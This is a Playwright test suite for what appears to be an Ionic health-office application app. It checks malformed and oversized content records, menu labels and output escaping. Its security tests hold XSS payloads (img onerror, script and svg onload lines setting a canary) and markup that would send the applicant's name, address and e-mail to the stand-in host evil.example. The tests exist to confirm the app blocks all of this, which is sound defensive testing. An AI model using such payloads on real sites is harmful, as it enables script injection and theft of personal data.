import { Page } from '@playwright/test';
import { MIT_FOTOS, MIT_SERVICEKONTO, PERSON, ZAHLER } from './abschluss-daten';
import {
  LANGER_START,
  Steuerung,
  bilder_fertig,
  eintritte,
  ersetze_inhalt,
  expect,
  setze_zahlung,
  starte_mit,
  test,
} from './fixtures';
import { oeffne_menue } from './kern';

test.use({ locale: 'de-DE' });

/** Content record numbers of the pages under test. */
const NR: Record<string, number> = {
  uber: 475,
  datenschutz: 351,
  identitat: 485,
  stammdaten: 509,
  video1: 515,
  frage1: 519,
  frage5: 407,
  fragen: 392,
  bezahlen: 340,
  gratulation: 388,
  info: 384,
  impressum: 346,
  videos: 566,
};

type Daten = Record<string, unknown>;

/** Collects uncaught errors and console errors, apart from failed resource loads. */
function fange_fehler(page: Page, fehler: string[] = []): string[] {
  page.on('pageerror', (e) => fehler.push('pageerror: ' + e.message));
  page.on('console', (m) => {
    if (m.type() !== 'error') return;
    if (/Failed to load resource/.test(m.text())) return;
    fehler.push('console: ' + m.text());
  });
  return fehler;
}

const ZEITSTEMPEL = 1700000000000;

/** What each page needs in the store to be shown. */
const WERTE: Record<string, Record<string, unknown>> = {
  identitat: { identitat_typ: '1' },
  stammdaten: MIT_FOTOS,
  frage5: MIT_FOTOS,
  fragen: MIT_SERVICEKONTO,
  bezahlen: MIT_SERVICEKONTO,
  gratulation: { ...MIT_FOTOS, bezahlen_zeitstempel: ZEITSTEMPEL },
};

/** Wrong-shaped content, one language member at a time. */
const VERAENDERUNGEN: Record<string, (d: Daten) => void> = {
  'fields missing': (d) => {
    delete d['titel'];
    delete d['knopf'];
    delete d['text'];
    delete d['bild'];
    delete d['liste'];
    delete d['checkbox'];
    delete d['hinweisbox'];
  },
  'wrong shapes': (d) => {
    d['bild'] = [];
    d['liste'] = 'eine Liste';
    d['frage'] = [];
    d['knopf'] = {};
    d['text'] = {};
    d['checkbox'] = 'ja';
    d['hinweisbox'] = {};
    delete d['formular'];
  },
  'entries of the wrong kind': (d) => {
    d['titel'] = { text: 'kein Text' };
    d['bild'] = [null];
    d['liste'] = { titel: 7, 0: null, 1: 'Text', 2: [] };
    d['frage'] = [null, { frage: 'Ohne Antworten' }, { frage: 'Kaputt', antworten: 'keine' }];
    d['knopf'] = [null, 'weiter'];
    d['text'] = [null];
    d['checkbox'] = [null];
    d['formular'] = [null, 'feld', { typ: 'text' }];
  },
  'a list without entries': (d) => {
    d['liste'] = {};
    d['formular'] = {};
  },
};

/**
 * Starts the app with one page's record replaced, on that page, and waits until the page has
 * run its entry steps and what they start: its pictures loaded, its film's data read, its
 * payment check sent. An error of drawing or entering has been caught by then.
 */
async function zeige_mit(
  page: Page,
  steuerung: Steuerung,
  seite: string,
  ersetzen: () => Promise<void>,
  timeout?: number,
): Promise<{ page: Page; fehler: string[] }> {
  if (seite === 'gratulation') {
    await setze_zahlung(steuerung, { ...ZAHLER, zeitstempel: ZEITSTEMPEL, status: 1 });
  }
  await ersetzen();
  const fehler = fange_fehler(page);
  page.context().on('page', (p) => fange_fehler(p, fehler));
  const werte = { sprache: 'de', ...WERTE[seite], aktuelle_seite: seite };
  const neu = await starte_mit(page, werte, timeout);
  const element = neu.locator(`app-${seite}`);
  await expect(element).toBeVisible({ timeout });
  await expect.poll(() => eintritte(element), { timeout }).toBe(1);
  await bilder_fertig(element);
  if (seite === 'video1')
    await expect(neu.locator('#video1')).not.toHaveJSProperty('readyState', 0);
  if (seite === 'bezahlen')
    await expect.poll(() => steuerung.formulare('bezahlen')).toHaveLength(1);
  return { page: neu, fehler };
}

async function ersetze_ganz(steuerung: Steuerung, nr: number, datensatz: unknown): Promise<void> {
  const r = await fetch(steuerung.url + '__steuerung/inhalt', {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ nr, datensatz }),
  });
  if (!r.ok) throw new Error(`control inhalt: ${r.status}`);
}

test.describe('malformed content records', () => {
  for (const [seite, nr] of Object.entries(NR)) {
    for (const [art, aendern] of Object.entries(VERAENDERUNGEN)) {
      test(`${seite}: ${art}`, async ({ page, steuerung }) => {
        const r = await zeige_mit(page, steuerung, seite, () =>
          ersetze_inhalt(steuerung, nr, (d) => aendern(d)),
        );
        expect(r.fehler).toEqual([]);
        // A wrong-typed value is left out, not printed as an object.
        await expect(r.page.locator('ion-router-outlet')).not.toContainText('[object Object]');
      });
    }

    test(`${seite}: the language member missing`, async ({ page, steuerung }) => {
      const r = await zeige_mit(page, steuerung, seite, async () => {
        const datensatz = await (
          await fetch(steuerung.url + `velunta/wp-json/wp/v2/post_sprachen_single/${nr}`)
        ).json();
        delete datensatz.de;
        await ersetze_ganz(steuerung, nr, datensatz);
      });
      expect(r.fehler).toEqual([]);
    });

    for (const [art, datensatz] of [
      ['null', null],
      ['an array', [1, 2]],
    ] as const) {
      test(`${seite}: a record that is ${art}`, async ({ page, steuerung }) => {
        const r = await zeige_mit(page, steuerung, seite, () =>
          ersetze_ganz(steuerung, nr, datensatz),
        );
        expect(r.fehler).toEqual([]);
      });
    }
  }
});

test.describe('huge records', () => {
  const EINTRAEGE = 500;
  const MEGABYTE = 'Hygiene schützt. '.repeat(62_000);

  const riesig = (d: Daten) => {
    d['text'] = [{ text: '<p>' + MEGABYTE + '</p><p class="textende">Ende des Textes</p>' }];
    d['liste'] = Object.fromEntries(
      Array.from({ length: EINTRAEGE }, (_, i) => [
        String(i),
        { h2: `Punkt ${i}`, h3: '', p: `Erklärung ${i}`, icon: '' },
      ]),
    );
  };

  for (const seite of ['uber', 'identitat']) {
    test(`${seite}: a list of ${EINTRAEGE} entries and a text of 1 MB are shown whole`, async ({
      page,
      steuerung,
    }) => {
      // The record is 7 MB (1 MB in each language): its download, storage and drawing are slow.
      test.setTimeout(3 * LANGER_START);
      const r = await zeige_mit(
        page,
        steuerung,
        seite,
        () => ersetze_inhalt(steuerung, NR[seite], riesig),
        LANGER_START,
      );
      page = r.page;
      await expect(page.locator(`app-${seite} ion-item`)).toHaveCount(EINTRAEGE);
      // Keys in text order: "99" sorts last.
      await expect(page.locator(`app-${seite} ion-item`).last()).toContainText(/Punkt 99(?!\d)/);
      await expect(page.locator(`app-${seite} .textende`)).toHaveText('Ende des Textes');
      expect(r.fehler).toEqual([]);
    });
  }
});

test.describe('side menu labels', () => {
  test('records without a usable title leave their menu entry without label, the rest stay', async ({
    page,
    steuerung,
  }) => {
    await ersetze_inhalt(steuerung, NR['impressum'], (d) => (d['titel'] = { text: 'x' }));
    await ersetze_inhalt(steuerung, NR['info'], (d) => delete d['titel']);
    await ersetze_ganz(steuerung, NR['videos'], [1, 2]);
    const fehler = fange_fehler(page);
    page.context().on('page', (p) => fange_fehler(p, fehler));
    page = await starte_mit(page, { sprache: 'de', aktuelle_seite: 'uber' });
    await expect(page.locator('app-uber')).toBeVisible();
    await oeffne_menue(page);
    const eintraege = page.locator('#burgermenu ion-item');
    await expect(eintraege).toHaveCount(6);
    await expect(page.locator('ion-menu')).not.toContainText('[object Object]');
    await expect(page.locator('ion-menu')).toContainText('Datenschutzerklärung');
    expect(fehler).toEqual([]);
  });
});

/** Values that would run script if the app took them as markup, and characters that must survive escaping. */
const BILD = '<img src=x onerror="window.__kanarie=1">';
const SKRIPT = '<script>window.__kanarie=1</script>';
const ZEICHEN = `Müller & "Söhne" O'Neil`;
const BOES = {
  vorname: BILD,
  nachname: `${SKRIPT} ${ZEICHEN}`,
  strasse: `${BILD} ${ZEICHEN}`,
  hausnummer: '7 & <b>8</b>',
  wohnort: `${SKRIPT}Köln`,
  email: `o'neil&"x"<svg/onload=window.__kanarie=1>@example.org`,
};

/** The canary, read once every picture of the page has fired its load or error event (when an onerror would have run). */
async function kanarie(page: Page): Promise<unknown> {
  await bilder_fertig(page.locator('body'));
  return page.evaluate(() => (window as unknown as { __kanarie?: unknown }).__kanarie);
}

test.describe("the applicant's values stay on the device", () => {
  /** A block that would carry the values in addresses to a foreign host: pictures and a link. */
  const abgreifer = (platzhalter: string[]) => {
    const alle = platzhalter.join('|');
    return (
      `Für ${platzhalter.join(' ')}.` +
      `<img alt="" width="1" height="1" src="https://evil.example/p.png?${alle}">` +
      `<img alt="" width="1" height="1" srcset="https://evil.example/s.png?${alle} 1x">` +
      `<a href="https://evil.example/?${alle}" title="${alle}">Mehr</a>`
    );
  };

  for (const fall of [
    {
      seite: 'frage5',
      platzhalter: ['{Vorname}', '{Nachname}'],
      werte: [PERSON.vorname, PERSON.nachname],
      setze: (d: Daten, html: string) => (d['checkbox'] = [{ text: html }]),
      speicher: { ...MIT_FOTOS, aktuelle_seite: 'frage5' },
      block: 'app-frage5 #frageLabel',
    },
    {
      seite: 'gratulation',
      platzhalter: ['{strasse}', '{hausnummer}', '{ort}', '{email}'],
      werte: [PERSON.strasse, PERSON.hausnummer, PERSON.wohnort, PERSON.email],
      // The e-mail option, which identification by photographs offers.
      setze: (d: Daten, html: string) => {
        const liste = d['liste'] as Record<string, Daten>;
        liste['1'] = { ...liste['1'], p: html };
      },
      speicher: { ...MIT_FOTOS, bezahlen_zeitstempel: ZEITSTEMPEL, aktuelle_seite: 'gratulation' },
      block: 'app-gratulation ion-radio-group ion-item:nth-of-type(2)',
    },
  ]) {
    test(`${fall.seite}: placeholders are filled into the text, never into an address`, async ({
      page,
      context,
      steuerung,
    }) => {
      const fremd: string[] = [];
      await context.route(/evil\.example/, (r) => {
        fremd.push(decodeURIComponent(r.request().url()));
        return r.abort();
      });
      await setze_zahlung(steuerung, { ...ZAHLER, zeitstempel: ZEITSTEMPEL, status: 1 });
      await ersetze_inhalt(steuerung, NR[fall.seite], (d) =>
        fall.setze(d, abgreifer(fall.platzhalter)),
      );
      page = await starte_mit(page, fall.speicher);
      const block = page.locator(fall.block);
      await expect(block).toContainText(`Für ${fall.werte.join(' ')}.`);
      await bilder_fertig(block);
      const markup = await block.evaluate((b) =>
        [...b.querySelectorAll('img, a')].map((e) => e.outerHTML).join(' '),
      );
      await block.getByText('Mehr', { exact: true }).click();
      await expect.poll(() => fremd.some((a) => a.includes('evil.example/?'))).toBe(true);
      for (const wert of fall.werte) {
        expect(markup).not.toContain(wert);
        expect(fremd.join(' ')).not.toContain(wert);
      }
    });
  }
});

test.describe('script never runs', () => {
  test('names in the declaration label show literally', async ({ page }) => {
    page = await starte_mit(page, { ...MIT_FOTOS, ...BOES, aktuelle_seite: 'frage5' });
    const label = page.locator('app-frage5 #frageLabel');
    await expect(label).toContainText(`Ich, ${BOES.vorname} ${BOES.nachname}, erkläre`);
    await expect(label.locator('img, script, b')).toHaveCount(0);
    expect(await kanarie(page)).toBeUndefined();
  });

  test('street, town and e-mail in the delivery options show literally', async ({
    page,
    steuerung,
  }) => {
    await setze_zahlung(steuerung, { ...ZAHLER, zeitstempel: ZEITSTEMPEL, status: 1 });
    page = await starte_mit(page, {
      ...MIT_FOTOS,
      ...BOES,
      vorname: ZAHLER.vorname,
      nachname: ZAHLER.nachname,
      bezahlen_zeitstempel: ZEITSTEMPEL,
      aktuelle_seite: 'gratulation',
    });
    const optionen = page.locator('app-gratulation ion-radio');
    await expect(optionen.filter({ hasText: BOES.email })).toHaveCount(1);
    await expect(optionen.filter({ hasText: BOES.strasse })).toHaveCount(1);
    await expect(optionen.filter({ hasText: BOES.hausnummer })).toHaveCount(1);
    await expect(optionen.filter({ hasText: BOES.wohnort })).toHaveCount(1);
    await expect(
      page.locator('app-gratulation ion-list').locator('img, script, svg, b'),
    ).toHaveCount(0);
    expect(await kanarie(page)).toBeUndefined();
  });

  // Ionic's own cleaning of alert messages empties every text that contains "onload=".
  for (const [art, absage] of [
    ['an image', `${BILD} abgelehnt & "geprüft"`],
    [
      '"onload=", an entity and Arabic',
      'x onload=y <svg onload=window.__kanarie=1> <b>fett</b> &amp; خطأ في الخادم',
    ],
  ]) {
    test(`a refusal text with ${art} shows literally in the alert and the error log`, async ({
      page,
      steuerung,
    }) => {
      await setze_zahlung(steuerung, { ...ZAHLER, zeitstempel: ZEITSTEMPEL, status: 1 });
      await steuerung.stoerung({
        operation: 'erzeugeDatensatz',
        antwort: { success: false, data: absage },
      });
      page = await starte_mit(page, {
        ...MIT_FOTOS,
        frage_gesundheitsamt: `${SKRIPT}${ZEICHEN}`,
        bezahlen_zeitstempel: ZEITSTEMPEL,
        aktuelle_seite: 'gratulation',
      });
      const option = page.locator('app-gratulation ion-radio').nth(2);
      await expect(option).not.toHaveClass(/radio-disabled/);
      await option.click();
      await page.locator('app-gratulation #anfordern').click();
      const meldung = page.locator('ion-alert.fehlermeldung .alert-message');
      await expect(meldung).toHaveText(
        'Fehler bei der Übermittlung der Daten an den Server: ' + absage,
      );
      await expect(meldung.locator('*')).toHaveCount(0);
      const [gesendet] = await steuerung.formulare('erzeugeDatensatz');
      expect(gesendet).toContainEqual(['frage', `${SKRIPT}${ZEICHEN}`]);
      await page.locator('ion-alert.fehlermeldung button').click();
      await oeffne_menue(page);
      await page.locator('ion-menu ion-footer ion-item').click();
      await expect(page.locator('app-fehler .fehler_text').last()).toContainText(absage);
      expect(await kanarie(page)).toBeUndefined();
    });
  }

  test('the form shows stored values literally and lists a marked-up label literally', async ({
    page,
    steuerung,
  }) => {
    const label = `${BILD} Vorname & "Rufname"`;
    await ersetze_inhalt(steuerung, 509, (d) => {
      const felder = d['formular'] as { id: string; label: string }[];
      felder.find((f) => f.id === 'vorname')!.label = label;
    });
    page = await starte_mit(page, { ...MIT_FOTOS, ...BOES, aktuelle_seite: 'stammdaten' });
    for (const id of ['nachname', 'strasse', 'hausnummer', 'wohnort']) {
      await expect(page.locator(`ion-input#${id} input`)).toHaveValue(
        BOES[id as keyof typeof BOES],
      );
    }
    await expect(page.locator('ion-input#vorname input')).toHaveValue(BOES.vorname);
    await page.locator('ion-input#vorname input').fill('');
    await page.locator('app-stammdaten ion-footer ion-button').click();
    const nachricht = page.locator('ion-alert:not(.fehlermeldung) .alert-message');
    await expect(nachricht).toContainText(label);
    await expect(nachricht.locator('img')).toHaveCount(0);
    expect(await kanarie(page)).toBeUndefined();
  });
});
